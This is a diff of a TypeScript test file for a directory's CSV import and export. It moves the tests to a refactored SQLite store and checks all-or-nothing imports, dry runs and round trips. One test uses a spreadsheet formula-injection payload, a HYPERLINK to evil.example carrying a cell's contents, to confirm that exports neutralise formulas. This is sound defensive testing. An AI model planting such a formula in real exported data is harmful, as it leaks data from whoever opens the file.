@@ -13,21 +13,20 @@ import {
   type ImportPart,
 } from '../src/imports/csvImport';
 import { exportOrganisations } from '../src/imports/csvExport';
-import { DecisionLog } from '../src/data/decisionLog';
-import { ImportClaims } from '../src/data/importClaims';
+import { DecisionLog } from '../src/data/sqlite/decisionLog';
+import { ImportClaims } from '../src/data/sqlite/importClaims';
 import { fieldTexts } from '../src/domain/organisationFields';
-import { OrganisationRecords } from '../src/data/organisationEdits';
-import { migrateModeration } from '../src/data/moderationSchema';
+import { migrateModeration } from '../src/data/sqlite/moderationSchema';
 import { generateOrganisations } from '../src/data/seedData';
-import { DirectoryStore } from '../src/data/store';
+import { SqliteDirectory } from '../src/data/sqlite/directory';
 import { fixture } from './harness';
 
 let dir: string;
-let store: DirectoryStore;
+let store: SqliteDirectory;
 
 beforeEach(() => {
   dir = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-import-'));
-  store = new DirectoryStore(path.join(dir, 'directory.db'));
+  store = new SqliteDirectory(path.join(dir, 'directory.db'));
   migrateModeration(store.db);
 });
 
@@ -128,7 +127,7 @@ describe('the rules for each row', () => {
   ])('%s', (_, lines, expected) => {
     const report = importing(csv(HEADER, ...lines));
     expect(report.refused).toEqual(expected.refused);
-    const names = JSON.parse(store.orgList('all', 'All', '', 'http://h/uploads/')) as {
+    const names = JSON.parse(store.listings.orgList('all', 'All', '', 'http://h/uploads/')) as {
       org_name: string;
     }[];
     expect(names.map((org) => org.org_name).sort()).toEqual([...expected.imported].sort());
@@ -277,12 +276,12 @@ describe('an import', () => {
   it('is all or nothing: one refused row, and no row is written', () => {
     const report = importing(csv(HEADER, GOOD, 'Temple,,1 Road,-41.3,174.7,0000000000,,'));
     expect(report).toMatchObject({ committed: false, imported: 0, rows: 2 });
-    expect(store.countAll()).toBe(0);
+    expect(store.organisations.countAll()).toBe(0);
     expect(new DecisionLog(store.db).recent(10)).toEqual([]);
   });
 
   it('leaves out rows near a listed, unlisted or pending organisation unless told', () => {
-    store.insertMany([
+    store.organisations.insertMany([
       fixture({ orgName: 'Listed', lat: -41.2, long: 174.7 }),
       fixture({ status: 'pending', orgName: 'Waiting', lat: -41.3, long: 174.7 }),
     ]);
@@ -295,20 +294,20 @@ describe('an import', () => {
     ]);
     const allowed = importing(csv(HEADER, ...rows), { allowNear: true });
     expect(allowed).toMatchObject({ committed: true, imported: 2 });
-    expect(store.countAll()).toBe(4);
+    expect(store.organisations.countAll()).toBe(4);
   });
 
   it('in a dry run reports what it would do and changes nothing', () => {
     const report = importing(csv(HEADER, GOOD), { dryRun: true });
     expect(report).toMatchObject({ committed: false, dryRun: true, imported: 1 });
-    expect(store.countAll()).toBe(0);
+    expect(store.organisations.countAll()).toBe(0);
     expect(new DecisionLog(store.db).recent(10)).toEqual([]);
-    expect(store.countries()).toBe('[]');
+    expect(store.listings.countries()).toBe('[]');
   });
 
   it('of thousands of rows keeps every index, answers the same searches, and rolls back whole', () => {
-    const source = new DirectoryStore(':memory:');
-    source.insertMany(generateOrganisations(6000));
+    const source = new SqliteDirectory(':memory:');
+    source.organisations.insertMany(generateOrganisations(6000));
     const file = Buffer.from(exportOrganisations(source, 'csv'));
     const schema = () =>
       store.db
@@ -316,16 +315,16 @@ describe('an import', () => {
         .all();
     const indexes = schema();
     const page = { limit: 1000, offset: 0 };
-    const searches = (of: DirectoryStore) => [
-      of.searchKeyword('all', 'mandir', page, '/'),
-      of.searchKeyword('Temple', 'e', page, '/'),
-      of.searchService('all', 'Vivah Sanskar', page, '/'),
-      of.orgList('all', 'India', 'DELHI', '/'),
+    const searches = (of: SqliteDirectory) => [
+      of.listings.searchKeyword('all', 'mandir', page, '/'),
+      of.listings.searchKeyword('Temple', 'e', page, '/'),
+      of.listings.searchService('all', 'Vivah Sanskar', page, '/'),
+      of.listings.orgList('all', 'India', 'DELHI', '/'),
     ];
 
     expect(importing(file, { dryRun: true })).toMatchObject({ committed: false });
     expect(schema()).toEqual(indexes);
-    expect(store.countAll()).toBe(0);
+    expect(store.organisations.countAll()).toBe(0);
 
     const report = importing(file, { allowNear: true });
     expect(report).toMatchObject({ committed: true, imported: 6000 });
@@ -348,8 +347,8 @@ describe('an import', () => {
     ['a refused row at its end', (rows: string) => `${rows}Castle,,1 Road,0,0,,,\n`, 'refused'],
     ['a broken quote at its end', (rows: string) => `${rows}Temple,"Bad"x,1,0,0,1,,\n`, 'fault'],
   ])('of a large file with %s imports nothing, as a small one', (_, spoil, kind) => {
-    const source = new DirectoryStore(':memory:');
-    source.insertMany([...generateOrganisations(4000)]);
+    const source = new SqliteDirectory(':memory:');
+    source.organisations.insertMany([...generateOrganisations(4000)]);
     const file = Buffer.from(spoil(exportOrganisations(source, 'csv')));
     source.close();
     expect(file.length).toBeGreaterThan(1024 * 1024);
@@ -366,7 +365,7 @@ describe('an import', () => {
           '(line 4002, column "name" (the 2nd))',
       );
     }
-    expect(store.countAll()).toBe(0);
+    expect(store.organisations.countAll()).toBe(0);
     expect(new DecisionLog(store.db).recent(10)).toEqual([]);
   });
 
@@ -383,9 +382,9 @@ describe('an import', () => {
 });
 
 it('imports an export of the seeded directory again unchanged', () => {
-  store.insertMany(generateOrganisations(400));
+  store.organisations.insertMany(generateOrganisations(400));
   const exported = exportOrganisations(store, 'csv');
-  const other = new DirectoryStore(path.join(dir, 'other.db'));
+  const other = new SqliteDirectory(path.join(dir, 'other.db'));
   try {
     migrateModeration(other.db);
     // Seeded organisations may stand within 25 m of each other: all are imported.
@@ -405,8 +404,8 @@ it('imports an export of the seeded directory again unchanged', () => {
       (JSON.parse(text) as Record<string, unknown>[]).map(
         ({ id: _, org_image: __, ...rest }) => rest,
       );
-    expect(withoutPhotos(other.orgList('all', 'All', '', 'http://h/uploads/'))).toEqual(
-      withoutPhotos(store.orgList('all', 'All', '', 'http://h/uploads/')),
+    expect(withoutPhotos(other.listings.orgList('all', 'All', '', 'http://h/uploads/'))).toEqual(
+      withoutPhotos(store.listings.orgList('all', 'All', '', 'http://h/uploads/')),
     );
   } finally {
     other.close();
@@ -415,7 +414,7 @@ it('imports an export of the seeded directory again unchanged', () => {
 
 it('exports no cell a spreadsheet would run as a formula, and imports the export unchanged', () => {
   // Texts a member may register, or a moderator type, that a spreadsheet takes for formulas.
-  store.insertMany([
+  store.organisations.insertMany([
     fixture({
       orgName: '=HYPERLINK("http://evil.example/?"&A1,"Open")',
       address1: '@SUM(1+1)',
@@ -442,7 +441,7 @@ it('exports no cell a spreadsheet would run as a formula, and imports the export
   // Coordinates stay numbers.
   expect(cells).toEqual(expect.arrayContaining(['-33.8688', '-151.2093']));
 
-  const other = new DirectoryStore(path.join(dir, 'other.db'));
+  const other = new SqliteDirectory(path.join(dir, 'other.db'));
   try {
     migrateModeration(other.db);
     const report = importOrganisations(other, Buffer.from(exported), {
@@ -450,8 +449,7 @@ it('exports no cell a spreadsheet would run as a formula, and imports the export
       source: 'export.csv',
     });
     expect(report).toMatchObject({ refused: [], imported: 1, committed: true });
-    const fields = (db: DirectoryStore) =>
-      [...new OrganisationRecords(db).listed()].map(fieldTexts);
+    const fields = (db: SqliteDirectory) => [...db.organisations.listed()].map(fieldTexts);
     expect(fields(other)).toEqual(fields(store));
     expect(exportOrganisations(other, 'csv')).toBe(exported);
   } finally {
@@ -491,7 +489,7 @@ describe('a report within bounds', () => {
     expect(summary(report.near[9])).toEqual({ line: 12, shown: 3, more: 7, moreAtLeast: false });
     expect(summary(report.near[99])).toEqual({ line: 102, shown: 3, more: 61, moreAtLeast: true });
     // The dry run left nothing behind.
-    expect(store.countAll()).toBe(0);
+    expect(store.organisations.countAll()).toBe(0);
   });
 });
 
